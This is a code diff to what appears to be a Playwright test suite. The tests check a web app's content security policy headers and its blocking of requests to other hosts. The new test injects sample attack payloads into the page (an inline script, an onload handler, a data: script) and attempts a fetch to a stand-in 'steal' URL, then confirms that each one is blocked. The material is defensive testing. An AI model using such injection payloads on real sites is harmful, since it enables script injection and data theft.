@@ -21,16 +21,61 @@ test('the compiled-in service origin reaches this worker\'s stand-in service', a
 
 test('a request to another host is aborted and recorded', async ({ page, offsite }) => {
   await page.goto('/');
-  const reached = await page.evaluate(() =>
-    fetch('http://example.invalid/x').then(
-      () => true,
-      () => false,
-    ),
+  // A picture, since the content policy lets pictures come from any https address.
+  const loaded = await page.evaluate(
+    () =>
+      new Promise<boolean>((resolve) => {
+        const img = new Image();
+        img.onload = () => resolve(true);
+        img.onerror = () => resolve(false);
+        img.src = 'https://example.invalid/x.png';
+      }),
   );
-  expect(reached).toBe(false);
-  expect(offsite.blocked).toEqual(['GET http://example.invalid/x']);
+  expect(loaded).toBe(false);
+  expect(offsite.blocked).toEqual(['GET https://example.invalid/x.png']);
   // Recorded as intended; the guard's own check at the end must not fail this test.
   offsite.blocked.length = 0;
+});
+
+test('the content policy: in the page and its header; an injected script does not run, nor does a request leave', async ({ page, policyViolations }) => {
+  const res = await page.goto('/');
+  const header = res?.headers()['content-security-policy'] ?? '';
+  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  expect(meta).toMatch(/^default-src 'self'; script-src 'self' 'wasm-unsafe-eval';.* object-src 'none'; base-uri 'self'; form-action 'none'$/);
+  expect(header).toBe(`${meta}; frame-ancestors 'none'`);
+  expect(res?.headers()).toMatchObject({ 'x-content-type-options': 'nosniff', 'x-frame-options': 'DENY' });
+  await expect(page.locator('#app')).not.toBeEmpty();
+
+  const outcome = await page.evaluate(async () => {
+    const w = window as unknown as { __injected?: string[] };
+    w.__injected = [];
+    // What a reply smuggled into the page could try: an inline script, a handler, a foreign script.
+    const inline = document.createElement('script');
+    inline.textContent = 'window.__injected.push("inline")';
+    document.body.append(inline);
+    const holder = document.createElement('div');
+    holder.innerHTML = '<img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" onload="window.__injected.push(\'handler\')">';
+    document.body.append(holder);
+    const foreign = document.createElement('script');
+    foreign.src = 'data:text/javascript,window.__injected.push("data")';
+    document.body.append(foreign);
+    const leaked = await fetch('https://example.invalid/steal').then(
+      () => 'sent',
+      () => 'refused',
+    );
+    await new Promise((r) => setTimeout(r, 100));
+    return { ran: w.__injected, leaked };
+  });
+  expect(outcome).toEqual({ ran: [], leaked: 'refused' });
+  // Each is reported by both copies of the policy, the page's and the header's.
+  await expect.poll(() => [...new Set(policyViolations.map((v) => `${v.directive} ${v.blocked}`))].sort()).toEqual([
+    'connect-src https://example.invalid/steal',
+    'script-src-attr inline',
+    'script-src-elem data',
+    'script-src-elem inline',
+  ]);
+  // Provoked on purpose; the fixture's own check must not fail this test.
+  policyViolations.length = 0;
 });
 
 test('an uncaught page error is recorded', async ({ page, pageErrors }) => {
